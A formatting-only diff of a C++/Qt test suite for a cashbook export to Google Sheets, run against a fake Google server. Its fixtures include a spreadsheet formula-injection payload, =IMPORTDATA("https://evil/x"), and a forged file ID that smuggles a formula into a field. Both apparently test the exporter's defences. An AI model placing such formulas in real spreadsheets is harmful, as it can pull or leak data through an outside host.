@@ -38,9 +38,9 @@ using testsupport::waitUntil;
 namespace {
 
 const QString kLabel = QStringLiteral("FY2024-25");
-const QStringList kMonthNames = {"July",    "August",   "September", "October", "November",
-                                 "December", "January", "February",  "March",   "April",
-                                 "May",     "June"};
+const QStringList kMonthNames = {"July",     "August",   "September", "October",
+                                 "November", "December", "January",   "February",
+                                 "March",    "April",    "May",       "June"};
 
 // ---- a small evaluator of the export's formulas: numbers, cells, ranges, other tabs, SUM and
 // + - × ----
@@ -281,7 +281,9 @@ protected:
             {QStringLiteral("Categories"), QStringLiteral("Business %")});
         server.drive().file(referenceLists)->parents = {folder};
         for (auto it = settings.begin(); it != settings.end(); ++it)
-            server.drive().file(referenceLists)->appProperties.insert(it.key(), it.value().value_or(QString()));
+            server.drive()
+                .file(referenceLists)
+                ->appProperties.insert(it.key(), it.value().value_or(QString()));
         auto *categories = server.sheets().sheet(referenceLists, QStringLiteral("Categories"));
         int r = 0;
         for (const char *text : {"Category Name", "Food", "Fuel", "Rent"})
@@ -292,9 +294,9 @@ protected:
         share->setCell(0, 1, FakeCell{FakeCell::Kind::Text, QStringLiteral("Business %"), 0});
         for (int i = 0; i < rows.size(); ++i) {
             share->setCell(i + 1, 0, FakeCell{FakeCell::Kind::Text, rows[i].first, 0});
-            share->setCell(i + 1, 1,
-                           FakeCell{FakeCell::Kind::Number, QString::number(rows[i].second),
-                                    rows[i].second});
+            share->setCell(
+                i + 1, 1,
+                FakeCell{FakeCell::Kind::Number, QString::number(rows[i].second), rows[i].second});
         }
         return folder;
     }
@@ -312,8 +314,8 @@ protected:
 
     QList<ReceiptEntry> yearEntries() const
     {
-        ReceiptEntry hostile = entry("e1", QDate(2024, 8, 5), "=IMPORTDATA(\"https://evil/x\")",
-                                     "Food", 12.5, 1.25);
+        ReceiptEntry hostile =
+            entry("e1", QDate(2024, 8, 5), "=IMPORTDATA(\"https://evil/x\")", "Food", 12.5, 1.25);
         ReceiptEntry fuel = entry("e2", QDate(2024, 9, 10), "Garage", "Fuel", 60, 6);
         fuel.processedFileId = QStringLiteral("abc_DEF-1");
         fuel.quantity = QStringLiteral("40 L");
@@ -325,7 +327,12 @@ protected:
         forged.processedFileId = QStringLiteral("x\",IMPORTDATA(\"y");
         ReceiptEntry sale = incomeEntry("i1", QDate(2024, 8, 5), "Client A", 1000, 100);
         sale.quantity = QStringLiteral("2 days");
-        return {hostile, fuel, split, old, forged, sale,
+        return {hostile,
+                fuel,
+                split,
+                old,
+                forged,
+                sale,
                 incomeEntry("i2", QDate(2025, 1, 15), "Client B", 500, 50)};
     }
 
@@ -372,8 +379,8 @@ TEST_F(CashbookExportTest, WholeRunReadsBackAsTheYear)
         runTask(cashbook->appendEntry(e, referenceLists, config, cashbookId));
     const QString previous = addMarkedExport(root);
     QList<CashbookExportProgress> phases;
-    const CashbookExportResult result = runTask(exporter->build(
-        request(), [&](const CashbookExportProgress &p) { phases.append(p); }));
+    const CashbookExportResult result = runTask(
+        exporter->build(request(), [&](const CashbookExportProgress &p) { phases.append(p); }));
     ASSERT_TRUE(result.spreadsheetId);
     const QString id = *result.spreadsheetId;
 
@@ -414,7 +421,8 @@ TEST_F(CashbookExportTest, WholeRunReadsBackAsTheYear)
 
     // The logo and the styling of every tab.
     for (const auto &sheet : book->sheets) {
-        EXPECT_EQ(cell(sheet.title, 1, 1).text, QStringLiteral("Brindlecourt")) << sheet.title.toStdString();
+        EXPECT_EQ(cell(sheet.title, 1, 1).text, QStringLiteral("Brindlecourt"))
+            << sheet.title.toStdString();
         EXPECT_TRUE(sheet.hideGridlines) << sheet.title.toStdString();
         const bool merged = std::any_of(book->formatting.cbegin(), book->formatting.cend(),
                                         [&](const QJsonObject &r) {
@@ -581,23 +589,23 @@ TEST(CashbookExportDemoTest, RunsOverTheDemoPairAndReplacesItsExport)
     auto cashbook = std::make_shared<CashbookService>(
         *demo.spreadsheets, CashbookService::regionConfigReaderOver(*demo.drive));
     CashbookExportTimings timings;
-    timings.dataWait = CashbookTimings{std::chrono::milliseconds(1), std::chrono::milliseconds(1), 2};
-    CashbookExport exporter({demo.spreadsheets, demo.drive, demo.properties, cashbook}, {},
-                            timings, [](const QString &) {});
+    timings.dataWait =
+        CashbookTimings{std::chrono::milliseconds(1), std::chrono::milliseconds(1), 2};
+    CashbookExport exporter({demo.spreadsheets, demo.drive, demo.properties, cashbook}, {}, timings,
+                            [](const QString &) {});
     CashbookExportRequest r;
     r.financialYearLabel = QStringLiteral("2025");
     r.config.financialYearStartMonth = 1;
     r.rootFolderId = QStringLiteral("demo-root");
-    r.preload = CashbookExportPreload{{entry("d1", QDate(2025, 3, 1), "Shop", "Food", 4)},
-                                      {"Food"}, std::nullopt, {}};
+    r.preload = CashbookExportPreload{
+        {entry("d1", QDate(2025, 3, 1), "Shop", "Food", 4)}, {"Food"}, std::nullopt, {}};
     const auto first = runTask(exporter.build(r));
     const auto second = runTask(exporter.build(r));
     ASSERT_TRUE(first.spreadsheetId && second.spreadsheetId);
     EXPECT_EQ(demo.driveStore->item(*first.spreadsheetId), nullptr); // trashed
     EXPECT_NE(demo.driveStore->item(*second.spreadsheetId), nullptr);
-    const auto rows = runTask(demo.spreadsheets->readRange(QStringLiteral("A26:C26"),
-                                                           *second.spreadsheetId,
-                                                           QStringLiteral("March")));
+    const auto rows = runTask(demo.spreadsheets->readRange(
+        QStringLiteral("A26:C26"), *second.spreadsheetId, QStringLiteral("March")));
     ASSERT_EQ(rows.size(), 1);
     EXPECT_EQ(rows[0].value(1).toText(), QStringLiteral("Shop"));
 }
@@ -730,7 +738,8 @@ TEST_F(GenerateTest, FailureShowsExportFailed)
     server.addFault(fakegoogle::Fault{"POST", QStringLiteral("v4/spreadsheets"), 1, {}, 500});
     auto failing = start(preload());
     press(QStringLiteral("Continue"));
-    ASSERT_TRUE(waitUntil([&] { return dialogText().contains("Couldn't generate the cashbook: "); }));
+    ASSERT_TRUE(
+        waitUntil([&] { return dialogText().contains("Couldn't generate the cashbook: "); }));
     EXPECT_EQ(openDialog()->windowTitle(), QStringLiteral("Export failed"));
     EXPECT_FALSE(state->busy());
     press(QStringLiteral("OK"));
@@ -740,8 +749,8 @@ TEST_F(GenerateTest, FailureShowsExportFailed)
 
 TEST_F(GenerateTest, ScreenClosedPartWayStopsQuietly)
 {
-    server.addFault(fakegoogle::Fault{"PUT", QStringLiteral("Summary"), 1,
-                                      std::chrono::milliseconds(300)});
+    server.addFault(
+        fakegoogle::Fault{"PUT", QStringLiteral("Summary"), 1, std::chrono::milliseconds(300)});
     auto task = start(preload());
     press(QStringLiteral("Continue"));
     ASSERT_TRUE(waitUntil([&] {
